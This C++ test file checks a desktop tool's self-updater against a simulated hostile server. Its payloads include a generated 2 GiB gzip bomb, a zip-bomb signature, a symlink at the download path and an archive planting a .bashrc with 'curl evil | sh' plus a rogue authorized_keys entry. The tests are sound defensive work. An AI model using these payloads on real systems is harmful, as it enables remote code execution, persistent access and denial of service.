// The self-update against a server that means harm: each row says what the
// server does, what the operator then sees, what is on disk afterwards, and
// that the tool is still running.
#include "update_control_fixture.h"

#include <QDirIterator>
#include <QElapsedTimer>
#include <QFileInfo>
#include <QLabel>
#include <QPushButton>
#include <QRandomGenerator>
#include <QTest>

#include <zlib.h>

#include <functional>
#include <ostream>

namespace {

using namespace update_test;

// Box texts are compared word for word, markup included, so these constants must follow the tool's
// own texts.
const QString kFailureBox = QStringLiteral("<font color=#C80000 size=4>Download failed, version update failed!</font>");
// This box also marks a completed update: the test expects the window to be closed exactly when a
// row lists it.
const QString kUpdatedAskDeleteBox =
    QStringLiteral("<font color=#00C800 size=4>Download successful, version update complete!</font><br>"
                   "<font color=#FF6400 size=4>Do you want to delete the old version?</font>");
const QString kDownloadedBox = QStringLiteral("<font color=#00C800 size=4>Download successful!</font>");
const QString kShowFileBox = QStringLiteral("<font color=#FF6400 size=4>Do you want to open the download file?</font>");
// The name under which a plain download of version 9000 is stored, whatever file name the server's
// address ends in.
const QString kPlainDownload = QStringLiteral("Vestrel 2.4G OTA V0.0.009.zip");

// A gzip stream that inflates to 2 GiB of zeros: one member of 64 MiB,
// repeated (a gzip stream may hold many members).
QByteArray twoGigabytesOfGzip()
{
    // 64 chunks of 1 MiB make a member of 64 MiB, and 32 members make 2048 MiB. Only one member is
    // ever compressed.
    constexpr int kChunk = 1 << 20;
    constexpr int kChunksPerMember = 64;
    constexpr int kMembers = 32;
    z_stream stream{};
    // A window of 15 bits plus 16 tells zlib to write a gzip wrapper. The empty result on failure
    // is caught by the size check in the first row.
    if (deflateInit2(&stream, Z_BEST_COMPRESSION, Z_DEFLATED, 15 + 16, 9, Z_DEFAULT_STRATEGY) != Z_OK)
        return {};
    const QByteArray zeros(kChunk, '\0');
    QByteArray member;
    QByteArray out(kChunk, Qt::Uninitialized);
    for (int i = 0; i < kChunksPerMember; ++i) {
        stream.next_in = reinterpret_cast<Bytef *>(const_cast<char *>(zeros.constData()));
        stream.avail_in = uInt(zeros.size());
        // Only the last chunk finishes the stream, which writes the gzip trailer and makes the
        // member complete and repeatable.
        const int flush = i + 1 == kChunksPerMember ? Z_FINISH : Z_NO_FLUSH;
        // A full output buffer means that deflate may have more to give, so it is called again
        // until it leaves room.
        do {
            stream.next_out = reinterpret_cast<Bytef *>(out.data());
            stream.avail_out = uInt(out.size());
            deflate(&stream, flush);
            member.append(out.constData(), out.size() - int(stream.avail_out));
        } while (stream.avail_out == 0);
    }
    deflateEnd(&stream);
    return member.repeated(kMembers);
}

// StartUpCheck calls startCheckVersion(). The other two fetch the server's version first and then
// start a download, with true passed for Update and false for PlainDownload.
enum class Action { StartUpCheck, Update, PlainDownload };

// Needed ahead of its definition because the rows hold functions that take the fixture, while the
// fixture's base class takes the row type.
class HostileServerTest;

struct HostileCase
{
    const char *name;
    Action action;
    RunMode mode;
    // Runs before the outcome signals are connected and before the action starts; sets up routes,
    // files and time limits.
    std::function<void(HostileServerTest &)> arrange;
    QStringList boxes;       // what the operator sees, in order
    QStringList onDisk;      // every entry below the installation's parent folder afterwards
    // Runs right after the download is started, and not at all for StartUpCheck. An empty function
    // is skipped.
    std::function<void(HostileServerTest &)> during = {};
    // Runs after the common checks, for what the lists of boxes and names cannot show, such as
    // file contents and permissions.
    std::function<void(HostileServerTest &)> alsoCheck = {};
};

// GoogleTest finds this by argument type and prints the row's name; otherwise it would print the
// bytes of the struct.
void PrintTo(const HostileCase &c, std::ostream *os)
{
    *os << c.name;
}

class HostileServerTest : public UpdateControlTest, public ::testing::WithParamInterface<HostileCase>
{
public:
    // Entries below <root>/install, folders included, hidden ones too.
    QStringList entriesOnDisk() const
    {
        QStringList entries;
        // Hidden and system entries are included so that dotfiles and dangling links show up as
        // well.
        QDirIterator it(parent, QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot,
                        QDirIterator::Subdirectories);
        while (it.hasNext())
            entries << QDir(parent).relativeFilePath(it.next());
        // Directory order varies between file systems, so the rows list their entries in sorted
        // order.
        entries.sort();
        return entries;
    }

    QString inApp(const QString &name) const { return QDir(app).filePath(name); }

    void writeFile(const QString &path, const QByteArray &bytes)
    {
        QFile file(path);
        // A failure here leaves only this helper; the test body learns of it through
        // HasFatalFailure().
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(bytes);
    }

    QByteArray readFile(const QString &path) const
    {
        QFile file(path);
        // A file that cannot be opened reads as empty, so comparing with a non-empty text also
        // proves that it exists.
        return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
    }

    void serveRelease(QList<ZipEntry> entries) { serveArchive(entries); }

    // Lies apart from the tree that entriesOnDisk() lists, so files put here do not appear in a
    // row's `onDisk`.
    QString outside() const { return QDir(root.path()).filePath(QStringLiteral("outside")); }
};

// Prepares the row, performs its action, waits for one of the three closing signals, and then
// compares boxes, files and window state. A row passes only if its lists match completely, so an
// extra box or a leftover temporary file fails it.
TEST_P(HostileServerTest, TheToolSurvivesAndNothingUnverifiedLands)
{
    const HostileCase &c = GetParam();
    setRunMode(c.mode);
    ASSERT_TRUE(QDir().mkpath(outside()));
    c.arrange(*this);
    // An ASSERT inside `arrange` returns from that function alone, so the test has to stop here
    // itself.
    ASSERT_FALSE(HasFatalFailure());

    // The outcome arrives after the controller's own handler, boxes and all.
    int over = 0;
    // Starts as true so that the check below passes only if the signal really reported a failure.
    bool checkOk = true;
    QObject::connect(control.get(), &VersionUpdateControl::version_check_ret, &owner, [&](bool ok, int) {
        checkOk = ok;
        ++over;
    });
    QObject::connect(control.get(), &VersionUpdateControl::version_update_overed, &owner, [&] { ++over; });
    QObject::connect(control.get(), &VersionUpdateControl::version_dld_overed, &owner, [&] { ++over; });

    // Created after `arrange`, so boxes from a download made there are not counted.
    BoxAnswerer answerer;  // every box is closed, which counts as No
    QElapsedTimer clock;
    clock.start();
    if (c.action == Action::StartUpCheck) {
        control->startCheckVersion();
    } else {
        // The download rows need a version reply that is accepted; without one the test ends
        // before any download.
        ASSERT_TRUE(control->update.getServerVersion());
        control->_setStartDownload(c.action == Action::Update);
        if (c.during)
            c.during(*this);
    }
    ASSERT_TRUE(waitUntil([&] { return over > 0; }, 30000)) << "the job never ended";
    // Waits a little longer after the closing signal, so that a late box or file is still caught
    // below.
    waitUntil([] { return false; }, 100);

    QStringList seen;
    for (const BoxAnswerer::Box &box : answerer.boxes)
        seen << box.text;
    EXPECT_EQ(seen, c.boxes);
    EXPECT_EQ(entriesOnDisk(), c.onDisk);
    if (c.action == Action::StartUpCheck) {
        EXPECT_FALSE(checkOk);
    }
    if (c.alsoCheck)
        c.alsoCheck(*this);
    // Still running, and the window is open unless the update went through.
    EXPECT_EQ(owner.isVisible(), !c.boxes.contains(kUpdatedAskDeleteBox));
    // Stricter than the 30 s wait above: a job that does end, but takes 20 s or more from its
    // start, still fails.
    EXPECT_LT(clock.elapsed(), 20000);
}

// The installation folder is there and has nothing in it.
const QStringList kUntouched{"app"};

// The fields are given by position: name, action, mode, `arrange`, boxes, disk, `during`,
// `alsoCheck`. A lone {} before the last function is an empty `during`. The start-up rows list no
// boxes, as a failed check at start-up is expected to be silent.
INSTANTIATE_TEST_SUITE_P(
    Server, HostileServerTest,
    ::testing::Values(
        HostileCase{"TwoGigabytesOfGzipAtStartUp", Action::StartUpCheck, Single,
                    [](HostileServerTest &t) {
                        const QByteArray gzip = twoGigabytesOfGzip();
                        // Guards against an empty stream, with which the row would no longer test
                        // inflation.
                        ASSERT_GT(gzip.size(), 1000);
                        t.server.route(kQueryPath, {200, gzip, {{"Content-Encoding", "gzip"}}});
                    },
                    {}, kUntouched},
        HostileCase{"GzipBodyWithoutItsHeader", Action::StartUpCheck, Single,
                    [](HostileServerTest &t) {
                        // The same compressed bytes, but with neither Content-Encoding nor
                        // Content-Length, so the reply's headers announce nothing about it.
                        HttpResponse reply{200, twoGigabytesOfGzip()};
                        reply.contentLength = false;
                        t.server.route(kQueryPath, reply);
                    },
                    {}, kUntouched},
        HostileCase{"GigabyteOfPlainReply", Action::StartUpCheck, Single,
                    [](HostileServerTest &t) {
                        // Valid lines first: only the size refuses it.
                        HttpResponse reply{200, "version=9000\nfileurl=" + t.server.url(kArchivePath).toUtf8() + "\n"};
                        // With no stated length, the client can find out the size only by counting
                        // what arrives.
                        reply.contentLength = false;
                        reply.generatedBytes = qint64(1) << 30;
                        // The filler consists of key=value lines too, so the reply stays well
                        // formed however far it is read.
                        reply.pattern = "note=filler\n";
                        t.server.route(kQueryPath, reply);
                    },
                    {}, kUntouched},
        HostileCase{"EncodingNotAskedFor", Action::StartUpCheck, Single,
                    [](HostileServerTest &t) {
                        // The body is a plain, valid reply; only the `br` label on it is wrong.
                        t.server.route(kQueryPath, {200, "version=9000\nfileurl=" + t.server.url(kArchivePath).toUtf8(),
                                                    {{"Content-Encoding", "br"}}});
                    },
                    {}, kUntouched},
        HostileCase{"DripPastTheDeadline", Action::Update, Single,
                    [](HostileServerTest &t) {
                        HttpResponse drip{200, t.zipBytes(t.signedRelease())};
                        // A byte every 20 ms keeps the transfer moving, well inside the limits
                        // given to setTimeouts(), so this row depends on the download deadline
                        // instead.
                        drip.dripMs = 20;
                        t.server.route(kArchivePath, drip);
                        t.control->update.setTimeouts(5000, 2000);
                        t.control->update.setDownloadDeadline(300, 1000);
                    },
                    {kFailureBox}, kUntouched},
        HostileCase{"CancelMidDownload", Action::Update, Single,
                    [](HostileServerTest &t) {
                        HttpResponse stalled{200, t.zipBytes(t.signedRelease())};
                        // The server falls silent after 1500 bytes, and the timeouts of 60000 lie
                        // beyond the test's 30 s wait, so the cancel button has to end the job.
                        stalled.stallAfter = 1500;
                        t.server.route(kArchivePath, stalled);
                        t.control->update.setTimeouts(60000, 60000);
                    },
                    {}, kUntouched,
                    [](HostileServerTest &t) {
                        UpdateProgressDlg *strip = t.control->progressDialog();
                        ASSERT_NE(strip, nullptr);
                        // Text in the right label is awaited before the click, so that the cancel
                        // falls in a running download.
                        ASSERT_TRUE(waitUntil([&] { return !strip->rightLabel()->text().isEmpty(); }));
                        QTest::mouseClick(strip->cancelButton(), Qt::LeftButton);
                    },
                    [](HostileServerTest &t) {
                        ASSERT_TRUE(waitUntil([&] { return !t.control->progressDialog()->isVisible(); }));
                    }},
        HostileCase{"LengthOverTheCap", Action::Update, Single,
                    [](HostileServerTest &t) {
                        HttpResponse huge{200, QByteArray(4096, 'z')};
                        // One byte over the limit is announced, but just 4096 are sent and the
                        // connection stays open. The refusal therefore has to come from the stated
                        // length, not from counting or from the end of the reply.
                        huge.statedLength = kMaxDownloadBytes + 1;
                        huge.stallAfter = 4096;
                        t.server.route(kArchivePath, huge);
                    },
                    {kFailureBox}, kUntouched},
        HostileCase{"DownloadTargetIsALink", Action::PlainDownload, Single,
                    [](HostileServerTest &t) {
                        const QString victim = QDir(t.outside()).filePath(QStringLiteral("victim"));
                        t.writeFile(victim, "untouched");
                        // The link sits at the very name the download will use, and points to a
                        // file outside the installation.
                        ASSERT_TRUE(QFile::link(victim, t.inApp(kPlainDownload)));
                        t.server.route(kArchivePath, {200, QByteArray(1536, 'z')});
                    },
                    {kDownloadedBox, kShowFileBox}, {"app", "app/" + kPlainDownload},
                    {},
                    [](HostileServerTest &t) {
                        // The link itself must give way to a regular file with the 1536 downloaded
                        // bytes, while its target keeps its text. Writing through the link would
                        // fail both checks.
                        EXPECT_EQ(t.readFile(QDir(t.outside()).filePath(QStringLiteral("victim"))), "untouched");
                        EXPECT_FALSE(QFileInfo(t.inApp(kPlainDownload)).isSymLink());
                        EXPECT_EQ(QFileInfo(t.inApp(kPlainDownload)).size(), 1536);
                    }},
        HostileCase{"FileUrlNamesTheUsersFileAndTheArchiveIsRefused", Action::Update, Single,
                    [](HostileServerTest &t) {
                        t.writeFile(t.inApp(QStringLiteral(".profile")), "the user's profile");
                        // The address ends in the name of an existing file, and the archive holds
                        // no program. The update must fail without overwriting or removing that
                        // file on the way.
                        t.server.route("/files/.profile", {200, t.zipBytes({{"notes.txt", "no program"}})});
                        // Replaces the reply to the version query, so that getServerVersion()
                        // picks up this address.
                        t.server.route(kQueryPath, {200, "version=9000\nfileurl=" +
                                                             t.server.url("/files/.profile").toUtf8()});
                    },
                    {kFailureBox}, {"app", "app/.profile"},
                    {},
                    [](HostileServerTest &t) {
                        EXPECT_EQ(t.readFile(t.inApp(QStringLiteral(".profile"))), "the user's profile");
                    }},
        HostileCase{"FileUrlNamesALibraryBesideTheProgram", Action::PlainDownload, Single,
                    [](HostileServerTest &t) {
                        t.writeFile(t.inApp(QStringLiteral("Qt5Core.dll")), "the program's library");
                        // Here the download succeeds, but it has to be stored under the tool's own
                        // name and not as Qt5Core.dll.
                        t.server.route("/files/Qt5Core.dll", {200, QByteArray(1536, 'z')});
                        t.server.route(kQueryPath, {200, "version=9000\nfileurl=" +
                                                             t.server.url("/files/Qt5Core.dll").toUtf8()});
                    },
                    {kDownloadedBox, kShowFileBox}, {"app", "app/Qt5Core.dll", "app/" + kPlainDownload},
                    {},
                    [](HostileServerTest &t) {
                        EXPECT_EQ(t.readFile(t.inApp(QStringLiteral("Qt5Core.dll"))), "the program's library");
                        EXPECT_EQ(QFileInfo(t.inApp(kPlainDownload)).size(), 1536);
                    }},
        HostileCase{"ArchiveWithoutTheProgram", Action::Update, Package,
                    [](HostileServerTest &t) {
                        // Both entries are hidden names and neither is the program. Since hidden
                        // entries are listed, even an empty .ssh folder left behind would fail the
                        // row.
                        t.serveRelease({{".bashrc", "curl evil | sh"}, {".ssh/authorized_keys", "ssh-ed25519 AAAA evil"}});
                    },
                    {kFailureBox}, {"app", "app/base_library.zip"}},
        HostileCase{"UnsignedExtrasBesideASignedProgram", Action::Update, Single,
                    [](HostileServerTest &t) {
                        t.writeFile(t.inApp(QStringLiteral("Vestrel 2.4G OTA.temp")), "{\"language\": 1}");
                        // The program and its signature are left valid, so the two added entries
                        // are the reason for refusal. The update is expected to fail as a whole,
                        // not to skip the extras, and the existing .temp file keeps its content.
                        QList<ZipEntry> release = t.signedRelease();
                        release << ZipEntry{"libevil.so", "evil library"}
                                << ZipEntry{"Vestrel 2.4G OTA.temp", "{\"hostile\": true}"};
                        t.serveRelease(release);
                    },
                    {kFailureBox}, {"app", "app/Vestrel 2.4G OTA.temp"},
                    {},
                    [](HostileServerTest &t) {
                        EXPECT_EQ(t.readFile(t.inApp(QStringLiteral("Vestrel 2.4G OTA.temp"))), "{\"language\": 1}");
                    }},
        HostileCase{"WrongSignature", Action::Update, Single,
                    [](HostileServerTest &t) {
                        QList<ZipEntry> release = t.signedRelease();
                        // Entry 1 is the signature. The new one is properly made, but for other
                        // content than the program in the archive.
                        release[1].data = t.releaseSignature("another program");
                        t.serveRelease(release);
                    },
                    {kFailureBox}, kUntouched},
        HostileCase{"OlderSignedBuildUnderANewerNumber", Action::Update, Single,
                    [](HostileServerTest &t) {
                        const QByteArray older = "old program " + QByteArray(2000, 'o');
                        t.serveRelease({{kNewProgram, older, kProgramMode},
                                        {kNewProgram + ".sig", t.releaseSignature(older, 8000)}});
                    },
                    {kFailureBox}, kUntouched},
        HostileCase{"ZipBombSignature", Action::Update, Single,
                    [](HostileServerTest &t) {
                        QList<ZipEntry> release = t.signedRelease();
                        // The signature is replaced by 64 MiB of zeros, which shrink to very
                        // little when compressed. 0100644 is a regular file with rw-r--r--.
                        release[1] = ZipEntry{kNewProgram + ".sig", QByteArray(64 * 1024 * 1024, '\0'), 0100644, true};
                        t.serveRelease(release);
                    },
                    {kFailureBox}, kUntouched},
        HostileCase{"OversizedSignature", Action::Update, Single,
                    [](HostileServerTest &t) {
                        QByteArray noise(1 << 20, Qt::Uninitialized);
                        // fillRange() counts 32-bit words: 1048576 / 4 = 262144. The fixed seed
                        // gives the same bytes on each run, and random bytes do not compress.
                        QRandomGenerator(7).fillRange(reinterpret_cast<quint32 *>(noise.data()), noise.size() / 4);
                        QList<ZipEntry> release = t.signedRelease();
                        // The genuine signature stays in front, so a reader that looked only at
                        // the first bytes would accept it.
                        release[1].data = release[1].data + noise;
                        t.serveRelease(release);
                    },
                    {kFailureBox}, kUntouched},
        HostileCase{"ProgramWithMode0777", Action::Update, Single,
                    [](HostileServerTest &t) { t.serveRelease(t.signedRelease(0100777)); },
                    {kUpdatedAskDeleteBox}, {"app", "app/" + kNewProgram, "app/" + kNewProgram + ".sig"},
                    {},
                    [](HostileServerTest &t) {
                        // The archive asks for mode 0777. Group and others must not get write
                        // access, the owner must be able to run the program, and the signature
                        // must not be executable.
                        const QFileDevice::Permissions p = QFile::permissions(t.inApp(kNewProgram));
                        EXPECT_FALSE(p & (QFileDevice::WriteGroup | QFileDevice::WriteOther));
                        EXPECT_TRUE(p & QFileDevice::ExeOwner);
                        EXPECT_FALSE(QFile::permissions(t.inApp(kNewProgram + ".sig")) & QFileDevice::ExeOwner);
                        // Exactly one program was started, and it is the new one.
                        EXPECT_EQ(t.system->started_programs, QStringList{t.inApp(kNewProgram)});
                    }},
        HostileCase{"EarlierDownloadThenAFailingOne", Action::Update, Single,
                    [](HostileServerTest &t) {
                        t.server.route(kArchivePath, {200, QByteArray(1536, 'z')});
                        // Takes the boxes of the earlier, successful download, so the row's list
                        // holds just the failure box of the second.
                        BoxAnswerer first;
                        t.runDownload(false, first, 2);
                        ASSERT_TRUE(QFileInfo::exists(t.inApp(kPlainDownload)));
                        // Replaces the route for the second attempt. The file from the first must
                        // still be there after the failure.
                        t.server.route(kArchivePath, {404, "gone"});
                    },
                    {kFailureBox}, {"app", "app/" + kPlainDownload}}),
    [](const ::testing::TestParamInfo<HostileCase> &info) { return std::string(info.param.name); });

} // namespace
